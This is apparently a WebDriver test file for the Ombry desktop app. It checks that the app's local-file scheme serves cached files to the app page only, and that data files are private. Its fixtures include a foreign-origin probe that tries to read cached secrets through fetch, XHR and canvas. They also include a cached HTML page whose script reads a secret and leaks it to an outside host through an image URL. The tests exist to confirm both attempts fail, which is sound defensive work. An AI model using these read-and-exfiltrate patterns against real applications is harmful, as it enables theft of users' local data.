// The real window's local files (ombry-local://localhost/<id>): the page shows and downloads them,
// frames of other origins and cached documents read none of them, the top frame never shows a
// cached document, and the data directory is private to the user. Needs a display (Xvfb).
// Usage: node --test local_files.wd.mjs, with OMBRY_DESKTOP pointing at the test build (ombry-desktop-test).
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { existsSync, mkdirSync, readFileSync, readdirSync, statSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { TWO_PIXEL_PNG } from '../support/content.mjs';
import { Session, startDriver, makeHome, waitFor } from './webdriver.mjs';

const binary = process.env.OMBRY_DESKTOP;
const PDF = '%PDF-1.4\n1 0 obj <<>> endobj\ntrailer <<>>\n%%EOF\n';
const SECRET = 'the secret of a cached file';

let home;
let driver;
let session;
let downloads;
let foreign;
let foreignOrigin;
const foreignHits = [];

// A site of another origin: a frame that tries every way to read local files, and the address
// that a cached document reports to when its script runs.
function foreignSite(request, response) {
  foreignHits.push(request.url);
  if (!request.url.startsWith('/probe')) {
    response.writeHead(204);
    response.end();
    return;
  }
  response.writeHead(200, { 'content-type': 'text/html' });
  response.end(`<!doctype html><script>
    const ids = ['wd-secret', 'wd-secret-pending', 'w', 'T', 'wd-png'];
    const attempt = (p) => p.then((text) => 'read: ' + text, () => 'refused');
    const viaFetch = (id) => attempt(fetch('ombry-local://localhost/' + id).then((r) => r.ok ? r.text() : Promise.reject(r.status)));
    const viaXhr = (id) => attempt(new Promise((resolve, reject) => {
      const xhr = new XMLHttpRequest();
      xhr.open('GET', 'ombry-local://localhost/' + id);
      xhr.onload = () => (xhr.status === 200 ? resolve(xhr.responseText) : reject(xhr.status));
      xhr.onerror = reject;
      xhr.send();
    }));
    const viaCanvas = (id) => attempt(new Promise((resolve, reject) => {
      const img = new Image();
      img.crossOrigin = 'anonymous';
      img.onload = () => {
        const canvas = document.createElement('canvas');
        canvas.width = img.naturalWidth; canvas.height = img.naturalHeight;
        const context = canvas.getContext('2d');
        context.drawImage(img, 0, 0);
        try { resolve(String(context.getImageData(0, 0, 1, 1).data)); } catch (error) { reject(error); }
      };
      img.onerror = reject;
      img.src = 'ombry-local://localhost/' + id;
    }));
    (async () => {
      const report = {};
      for (const id of ids) report[id] = [await viaFetch(id), await viaXhr(id), await viaCanvas(id)];
      window.parent.postMessage(JSON.stringify(report), '*');
    })();
  </script>`);
}

before(async () => {
  assert.ok(binary, 'OMBRY_DESKTOP must name the test build of the program');
  // The program's files must be private even where new files are readable by all by default.
  process.umask(0o022);
  home = makeHome();
  downloads = join(home.root, 'downloads');
  mkdirSync(downloads);
  writeFileSync(join(home.dirs.config, 'user-dirs.dirs'), `XDG_DOWNLOAD_DIR="${downloads}"\n`);
  foreign = createServer(foreignSite);
  await new Promise((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  foreignOrigin = `http://127.0.0.1:${foreign.address().port}`;
  driver = await startDriver(home.env);
  session = await Session.create(driver.base, binary);
  await session.cmd('POST', '/timeouts', { script: 30000 });
  await waitFor('the bridge', () => session.execute('return typeof window.__ombry === "object"'));
  await invoke('cache_file_data', {
    file_id: 'wd-secret',
    data_base64: btoa(SECRET),
    filename: 'secret.txt',
    content_type: 'text/plain',
    server_url: '',
  });
  await invoke('save_pending_upload', {
    temp_id: 'wd-secret-pending',
    data_base64: btoa('pending ' + SECRET),
    filename: 'notes.txt',
    content_type: 'text/plain',
  });
  await invoke('cache_file_data', {
    file_id: 'wd-png',
    data_base64: TWO_PIXEL_PNG.toString('base64'),
    filename: 'dot.png',
    content_type: 'image/png',
    server_url: '',
  });
  await invoke('cache_file_data', {
    file_id: 'wd-pdf',
    data_base64: btoa(PDF),
    filename: 'report.pdf',
    content_type: 'application/pdf',
    server_url: '',
  });
});

after(async () => {
  await session?.end().catch(() => {});
  await driver?.stop();
  foreign?.close();
  await home?.removeWhenReleased();
});

async function invoke(name, args) {
  const reply = await session.executeAsync(
    `const done = arguments[arguments.length - 1];
     window.__ombry.invoke(arguments[0], arguments[1]).then((ok) => done({ ok }), (error) => done({ error: String(error) }));`,
    [name, args],
  );
  if ('error' in reply) throw new Error(`${name}: ${reply.error}`);
  return reply.ok;
}

test('the page shows a cached image and downloads a cached PDF', async () => {
  const shown = await session.executeAsync(`
    const done = arguments[arguments.length - 1];
    const img = document.createElement('img');
    img.src = 'ombry-local://localhost/wd-png';
    document.body.append(img);
    img.decode().then(() => done([img.naturalWidth, img.naturalHeight]), (error) => done(String(error)));`);
  assert.deepEqual(shown, [2, 1]);

  // As the page downloads an attachment: fetched into a blob, then saved under its name.
  const fetched = await session.executeAsync(`
    const done = arguments[arguments.length - 1];
    fetch('ombry-local://localhost/wd-pdf').then(async (response) => {
      const blob = await response.blob();
      const link = document.createElement('a');
      link.href = URL.createObjectURL(blob);
      link.download = 'report.pdf';
      document.body.append(link);
      link.click();
      done({ status: response.status, type: response.headers.get('content-type'), size: blob.size });
    }, (error) => done({ error: String(error) }));`);
  assert.deepEqual(fetched, { status: 200, type: 'application/pdf', size: PDF.length });
  const saved = await waitFor('the downloaded PDF', () => {
    const names = readdirSync(downloads).filter((name) => name.endsWith('.pdf'));
    return names.length === 1 && readFileSync(join(downloads, names[0]), 'latin1') === PDF ? names[0] : null;
  });
  assert.equal(saved, 'report.pdf');
});

test('a frame of another origin reads no cached file and no pending upload', async () => {
  const report = await session.executeAsync(
    `
    const done = arguments[arguments.length - 1];
    window.addEventListener('message', (event) => done(JSON.parse(event.data)), { once: true });
    const frame = document.createElement('iframe');
    frame.src = arguments[0];
    document.body.append(frame);`,
    [`${foreignOrigin}/probe`],
  );
  for (const [id, attempts] of Object.entries(report)) {
    assert.deepEqual(attempts, ['refused', 'refused', 'refused'], id);
  }
  // The page itself still reads them.
  const own = await session.executeAsync(`
    const done = arguments[arguments.length - 1];
    Promise.all(['wd-secret', 'wd-secret-pending'].map((id) => fetch('ombry-local://localhost/' + id).then((r) => r.text())))
      .then(done, (error) => done(String(error)));`);
  assert.deepEqual(own, [SECRET, 'pending ' + SECRET]);
});

test('a cached HTML file is never opened at the top level, and runs no script in a frame', async () => {
  // Were its script to run, it would read a neighbour and report it to the foreign site.
  const html = `<!doctype html><title>cached page</title>
    <img src="${foreignOrigin}/loaded">
    <script>fetch('ombry-local://localhost/wd-secret').then((r) => r.text())
      .then((text) => { new Image().src = '${foreignOrigin}/leak?' + encodeURIComponent(text); },
            (error) => { new Image().src = '${foreignOrigin}/ran?' + encodeURIComponent(String(error)); });
    </script>`;
  await invoke('cache_file_data', {
    file_id: 'wd-html',
    data_base64: btoa(html),
    filename: 'page.html',
    content_type: 'text/html',
    server_url: '',
  });
  const before = foreignHits.length;
  // The top frame keeps the app: the cached document is refused there.
  await session.execute(`location.href = 'ombry-local://localhost/wd-html'`);
  await session.execute(`const frame = document.createElement('iframe');
    frame.src = 'ombry-local://localhost/wd-html';
    document.body.append(frame);`);
  // The document loaded in its frame: its image reached the site.
  await waitFor('the cached page', () => foreignHits.slice(before).includes('/loaded'));
  // Give a script that would run the same time again to report.
  await new Promise((resolve) => setTimeout(resolve, 1000));
  assert.deepEqual(foreignHits.slice(before), ['/loaded']);
  assert.match(await session.execute('return location.href'), /^ombry:\/\/localhost\//);
  assert.equal(await session.execute('return typeof window.__ombry'), 'object');
});

test('the data directory and what the program made in it are private to the user', async () => {
  const dataDir = join(home.dirs.data, 'app.ombry.desktop');
  const expected = {
    '.': 0o700,
    files: 0o700,
    'files/pending': 0o700,
    webview: 0o700,
    'ombry.db': 0o600,
    'files/wd-png.png': 0o600,
    'files/pending/wd-secret-pending.txt': 0o600,
  };
  const actual = {};
  for (const path of Object.keys(expected)) actual[path] = statSync(join(dataDir, path)).mode & 0o777;
  assert.deepEqual(actual, expected);
  for (const name of ['ombry.db-wal', 'ombry.db-shm']) {
    const file = join(dataDir, name);
    if (existsSync(file)) assert.equal(statSync(file).mode & 0o777, 0o600, name);
  }
});
